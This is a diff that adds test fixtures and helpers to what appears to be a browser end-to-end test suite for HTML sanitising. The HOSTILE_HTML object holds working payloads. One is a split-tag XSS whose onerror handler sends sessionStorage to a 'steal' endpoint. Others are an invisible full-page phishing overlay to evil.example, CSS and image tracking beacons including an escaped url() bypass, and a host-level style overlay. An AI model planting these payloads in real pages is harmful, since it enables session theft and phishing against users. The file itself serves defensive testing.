@@ -211,3 +211,47 @@ export function journeyTools(ctx) {
     bodies: async (path) => (await receivedRequests(path)).map((r) => r.raw),
   };
 }
+
+/**
+ * Markup an attacker in control of one server text would send: a split tag that once ran
+ * script with the session in reach, an invisible link over the whole page, styling and
+ * pictures that load from elsewhere, and a sheet that lifts its block over the app.
+ */
+export const HOSTILE_HTML = {
+  splitTag:
+    `<p>Pay by bank transfer.</p><<x>img src=x onerror="fetch('http://127.0.0.1:9502/steal?'+` +
+    `encodeURIComponent(JSON.stringify(sessionStorage)));window.__pwned=1">`,
+  overlay:
+    '<a href="https://evil.example/phish" style="position:fixed;top:-100vh;left:-100vw;width:300vw;' +
+    'height:300vh;z-index:2147483647;opacity:0">.</a>',
+  tracking:
+    '<p style="background-image:u\\72l(http://evil.example/track.png)">Tracked</p>' +
+    `<p style="background-image:image-set('http://evil.example/imgset.png' 1x)">Set</p>` +
+    '<img src="http://evil.example/t.png" alt="t"><img src="about:///x" alt="a">',
+  hostSheet: '<style>:host{position:fixed;inset:0;z-index:2147483647} p{position:fixed;top:0}</style>',
+};
+
+/** Records and stops every request the page sends to another origin than the app's. */
+export async function watchOutsideRequests(page) {
+  const outside = [];
+  const own = new URL(APP_URL).origin;
+  await page.route('**/*', (route) => {
+    const url = route.request().url();
+    if (/^(data|blob):/.test(url) || new URL(url).origin === own) return route.continue();
+    outside.push(url);
+    return route.abort();
+  });
+  return outside;
+}
+
+/** What is drawn at the centre of a control is the control itself: nothing covers it. */
+export async function expectUncovered(page, id) {
+  const control = byTestId(page, id).last();
+  await control.scrollIntoViewIfNeeded();
+  const cover = await control.evaluate((el) => {
+    const r = el.getBoundingClientRect();
+    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
+    return hit && (hit === el || el.contains(hit)) ? null : (hit?.outerHTML ?? 'nothing').slice(0, 200);
+  });
+  assert.equal(cover, null, `${id} is covered`);
+}
